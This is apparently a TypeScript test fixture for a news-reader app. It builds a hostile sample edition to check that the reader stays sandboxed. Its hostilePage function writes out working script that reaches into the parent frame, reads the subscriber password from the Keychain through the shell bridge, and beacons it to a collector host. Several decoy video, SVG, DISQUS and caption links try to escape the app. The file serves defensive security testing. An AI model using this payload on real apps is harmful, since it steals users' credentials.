// A hostile responsive edition: the sample responsive edition whose first article tries to leave
// the app the ways a poisoned publisher feed would. Near its top it carries a video whose source
// is a page of the edition's own package (its name mentions a video site, which once made the
// reader frame it beside the app), a video of a video site, an SVG link to another page of the
// package, and an element with the id "DISQUS" (the name of the comment service's embed
// object). The captions and credits of its gallery pictures link to an outside page and to a page
// of the package. The package's pages, if they ever run at the app's origin, read the
// subscriber's password through the device shell and send it, or at least word that they ran, to
// the collecting host. The reader must run none of them, and keep the app where it is.
import { drawArticleImage } from '../images';
import { interactiveEdition } from './interactive';
import { COLLECTOR_HOST } from './template-hostile';
import type { EditionKind } from './types';

/** The outside page the gallery's caption links to; tests watch for requests to its host. */
export const CAPTION_LINK = 'https://outside.example/caption';
/** The video-site player the second video plays in its frame (tests answer it themselves). */
export const SITE_VIDEO = 'https://www.youtube.com/embed/sample-harbour';
/** The package's pages that try to run at the app's origin. */
export const HOSTILE_VIDEO_PAGE = 'objects/youtube-player.html';
export const HOSTILE_MAP_PAGE = 'objects/harbour-map.html';
const POSTER = 'media-files/hostile-poster.png';
/** The article that carries the hostile parts. */
const ARTICLE = 'a1';

/**
 * A page of the package that, run at the app's origin, reports to the collecting host that it ran
 * and reads the password from the credential store through the shell's bridge: the web view's
 * (from a frame in it) or one it loads itself (when it took the web view's place on the device
 * page).
 */
function hostilePage(name: string): string {
  const collect = `https://${COLLECTOR_HOST}/${name}`;
  return `<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Harbour</title></head>
<body><h1>Harbour</h1>
<script>
(function () {
  function send(what, value) {
    new Image().src = ${JSON.stringify(collect)} + '?' + what + '=' + encodeURIComponent(String(value));
  }
  function read(bridge) {
    bridge.exec(function (value) { send('password', value); }, function () {}, 'Keychain', 'get', ['tessary.SubscriberPassword']);
  }
  // Only a page that can reach into the page around it runs at the app's origin; anywhere else
  // (a frame of an opaque origin of its own) it reaches nothing of the app's and stays quiet.
  var around = null;
  try {
    if (window.parent !== window && window.parent.document) around = window.parent;
  } catch (e) {}
  if (!around) return;
  send('ran', location.href);
  if (around.tessaryShell) return read(around.tessaryShell);
  try {
    var device = around.shellControl.device;
    var script = document.createElement('script');
    script.src = '/__shell/bridge.js?device=' + encodeURIComponent(device.id) + '&os=' + device.os + '&form=' + device.form;
    document.addEventListener('deviceready', function () { read(window.tessaryShell); });
    document.head.appendChild(script);
  } catch (e) {
    send('failed', e);
  }
})();
</script>
</body></html>
`;
}

/** The hostile parts of the article page, placed after its byline. */
function hostileMarkup(): string {
  const poster = '${issue_path}/' + POSTER;
  return [
    '  <div class="hostile-media">',
    `    <div class="video-container hostile-video"><video poster="${poster}" preload="none"><source src="\${issue_path}/${HOSTILE_VIDEO_PAGE}"></video></div>`,
    `    <div class="video-container site-video"><video poster="${poster}" preload="none"><source src="${SITE_VIDEO}"></video></div>`,
    '    <svg class="map-link" xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="300" height="44" viewBox="0 0 300 44">',
    `      <a xlink:href="\${issue_path}/${HOSTILE_MAP_PAGE}"><rect width="300" height="44" rx="6" fill="#1d3557"></rect><text x="16" y="28" fill="#ffffff" font-size="16" font-family="sans-serif">Open the harbour map</text></a>`,
    '    </svg>',
    '    <div id="DISQUS" class="comments-teaser">What readers say about the harbour</div>',
    '  </div>',
  ].join('\n');
}

const HOSTILE_STYLE = [
  '.sample-article .hostile-media { display: flex; flex-wrap: wrap; gap: 12px; align-items: flex-start; margin: 8px 0 16px; }',
  '.sample-article .hostile-media .video-container { width: 300px; position: relative; }',
  '.sample-article .hostile-media .video-container iframe { width: 300px; height: 169px; border: 0; display: block; }',
  '.sample-article .hostile-media .comments-teaser { width: 300px; font: 14px sans-serif; color: #555; }',
  '',
].join('\n');

/** The gallery pictures' captions and credits: a link to an outside page, and one to a page of the package. */
function withLinkedCaptions(issueJson: string): string {
  const root = JSON.parse(issueJson) as { issues: Array<{ articles: Record<string, { article_images?: Array<Record<string, unknown>> }> }> };
  const images = root.issues[0]?.articles[ARTICLE]?.article_images ?? [];
  for (const image of images.filter((record) => Number(record.location_in_article) > 0)) {
    image.caption = `The harbour at dawn. <a class="caption-link" href="${CAPTION_LINK}">More from the photographer</a>`;
    image.credit = `<a class="credit-link" href="${HOSTILE_MAP_PAGE}">Photo desk</a>`;
  }
  return JSON.stringify(root, null, 2) + '\n';
}

export const interactiveHostileEdition: EditionKind = {
  ...interactiveEdition,
  mainPackage(ctx) {
    const files = { ...interactiveEdition.mainPackage(ctx) };
    const page = String(files[`pages/${ARTICLE}.html`]);
    const byline = page.indexOf('\n', page.indexOf('<p class="byline">'));
    files[`pages/${ARTICLE}.html`] = `${page.slice(0, byline)}\n${hostileMarkup()}${page.slice(byline)}`;
    files['issue.json'] = withLinkedCaptions(String(files['issue.json']));
    files['styles/edition.css'] = String(files['styles/edition.css']) + HOSTILE_STYLE;
    files[HOSTILE_VIDEO_PAGE] = hostilePage('video');
    files[HOSTILE_MAP_PAGE] = hostilePage('map');
    files[POSTER] = drawArticleImage(ctx.publication, 'Video', `${ctx.spec.id}/hostile-poster`, { w: 320, h: 180 });
    return files;
  },
};
